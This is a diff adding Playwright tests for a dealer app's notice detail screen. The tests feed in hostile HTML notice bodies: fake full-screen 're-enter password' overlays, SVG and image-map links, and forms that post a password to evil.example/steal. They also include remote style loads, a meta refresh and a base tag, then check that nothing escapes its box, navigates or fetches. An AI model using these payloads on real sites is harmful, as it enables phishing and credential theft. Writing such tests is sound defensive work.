@@ -458,6 +458,133 @@ test.describe('notices', () => {
     expect(page.context().pages()).toHaveLength(1);
   });
 
+  // Hostile bodies: each tries to cover the app (a fake "请重新输入密码" screen), to carry the
+  // web view away on a tap, or to fetch from a host of its own.
+  const EVIL = 'https://evil.example';
+  const HOSTILE_NOTICES: [string, string][] = [
+    [
+      'a full-screen fixed layer',
+      `<div data-hostile style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#fff;font-size:24px">请重新输入密码<br><a href="${EVIL}/phish">确定</a></div>`,
+    ],
+    [
+      'an absolute layer pulled over the app bar',
+      '<div data-hostile style="position:absolute;top:-400px;left:0;width:375px;height:2000px;z-index:9999;background:#fff">请重新输入密码</div>',
+    ],
+    [
+      'a layer moved up by margins and a transform',
+      '<div data-hostile style="margin-top:-600px;transform:translateY(-300px);height:1500px;background:#fff">请重新输入密码</div>',
+    ],
+    [
+      'a sticky layer',
+      '<div data-hostile style="position:sticky;top:-200px;z-index:9999;height:900px;background:#fff">请重新输入密码</div>',
+    ],
+    [
+      "the app's own full-screen mask",
+      '<div data-hostile class="adm-mask" style="background:#fff">请重新输入密码</div>',
+    ],
+    [
+      'an open dialog',
+      '<dialog open data-hostile style="position:fixed;inset:0;z-index:9999;width:100vw;height:100vh">请重新输入密码</dialog>',
+    ],
+    [
+      'an image map over the picture',
+      `<img data-hostile src="https://dealer-api.vemla.example/static/notice/spring-festival.svg" width="340" height="300" usemap="#m"><map name="m"><area shape="rect" coords="0,0,340,300" href="${EVIL}/map"></map>`,
+    ],
+    [
+      'an svg link',
+      `<svg data-hostile width="340" height="200"><a href="${EVIL}/svg"><rect width="340" height="200" fill="#d6001c"/></a></svg>`,
+    ],
+    [
+      'an svg xlink with a layer',
+      `<svg data-hostile width="340" height="200" style="position:fixed;top:0;left:0;z-index:9999"><a xlink:href="${EVIL}/xlink"><rect width="340" height="200"/></a></svg>`,
+    ],
+    [
+      'a form',
+      `<form action="${EVIL}/steal" method="post"><input name="password" value="123456"><button data-hostile>确定</button></form>`,
+    ],
+    [
+      'a form inside svg',
+      `<svg width="340" height="120"><foreignObject width="340" height="120"><form action="${EVIL}/steal"><button data-hostile>确定</button></form></foreignObject></svg>`,
+    ],
+    [
+      'remote style sheets',
+      `<style>@import url(${EVIL}/a.css); body{background:url(${EVIL}/b.png)}</style><link rel="stylesheet" href="${EVIL}/c.css"><link rel="prefetch" href="${EVIL}/d"><p data-hostile>正文</p>`,
+    ],
+    [
+      'remote pictures in styles',
+      `<p data-hostile style="background-image:url(${EVIL}/e.png);list-style-image:url(${EVIL}/f.png);border:10px solid;border-image:url(${EVIL}/g.png) 30;cursor:url(${EVIL}/h.cur),auto;mask-image:url(${EVIL}/i.svg)">正文</p><table background="${EVIL}/j.png"><tr><td style="background:url(${EVIL}/k.png)">表</td></tr></table>`,
+    ],
+    [
+      'a refresh and a base address',
+      `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh"><base href="${EVIL}/"><a data-hostile href="relative">相对链接</a>`,
+    ],
+    ['a plain link', `<a data-hostile href="${EVIL}/link">点击查看</a>`],
+  ];
+
+  for (const [label, content] of HOSTILE_NOTICES) {
+    test(`a notice body with ${label} stays inside its box and goes nowhere`, async ({ page, backend }) => {
+      await loginAsDealer(page);
+      const ownHosts = new Set(
+        [page.url()]
+          .concat([backend.urls.pro, backend.urls.test].flatMap((e) => [e.dealer, e.admin, e.manager]))
+          .map((u) => new URL(u).host),
+      );
+      const remote: string[] = [];
+      page.on('request', (r) => {
+        const url = new URL(r.url());
+        if (url.protocol.startsWith('http') && !ownHosts.has(url.host)) remote.push(r.url());
+      });
+      await page.route(`${EVIL}/**`, (r) => r.abort());
+      const notice = profileDb(backend.db, '').notices[0];
+      backend.force('GET', '/notice/12', { body: { ...notice, content } });
+      await openNotices(page);
+      await list(page).getByTestId('notice-row').first().click();
+      const detail = detailPage(page);
+      await expect(detail).toBeVisible();
+      const body = detail.getByTestId('notice-content');
+      await expect(body).toBeVisible();
+      const start = page.url();
+
+      // Nothing of the body is drawn over the app bar or the notice's own title.
+      const bar = await detail.getByTestId('app-bar').boundingBox();
+      const title = await detail.getByText(notice.title).boundingBox();
+      if (!bar || !title) throw new Error('no app bar or title');
+      const points = [20, 120, 187, 260, 355].map((x) => [x, bar.y + bar.height / 2]);
+      points.push([title.x + title.width / 2, title.y + title.height / 2]);
+      const owners = await page.evaluate(
+        (pts) =>
+          pts.map(([x, y]) => {
+            const hit = document.elementFromPoint(x, y);
+            return hit?.closest('[data-testid="notice-content"]') ? 'notice body' : 'app';
+          }),
+        points,
+      );
+      expect(owners).toEqual(points.map(() => 'app'));
+      if (label === 'a full-screen fixed layer') {
+        await page.screenshot({ path: 'test-results/notice-hostile-fixed.png' });
+      }
+
+      // A tap on whatever the body shows goes nowhere.
+      const targets = body.locator('a, img, svg, button, [data-hostile]');
+      for (let i = 0; i < (await targets.count()); i++) {
+        const target = targets.nth(i);
+        // Forced: a tap lands on whatever is on top there, as a finger's would.
+        if (await target.isVisible()) await target.click({ force: true });
+      }
+      const box = await body.boundingBox();
+      if (!box) throw new Error('no body');
+      await page.mouse.click(box.x + box.width / 2, box.y + Math.min(box.height / 2, 150));
+      await page.mouse.click(187, 400);
+      // A navigation or a fetch would have started by now; nothing is expected to happen.
+      await page.waitForTimeout(500);
+      expect(page.url()).toBe(start);
+      await expect(detail).toBeVisible();
+      expect(page.context().pages()).toHaveLength(1);
+      expect(remote).toEqual([]);
+      await expect(detail.getByTestId('app-bar').getByRole('button', { name: '返回' })).toBeVisible();
+    });
+  }
+
   test('a failed detail leaves the dealer on the list without a message', async ({ page, backend }) => {
     await loginAsDealer(page);
     backend.force('GET', '/notice/12', { status: 500, body: { error_code: 50000, message: '服务繁忙' } });
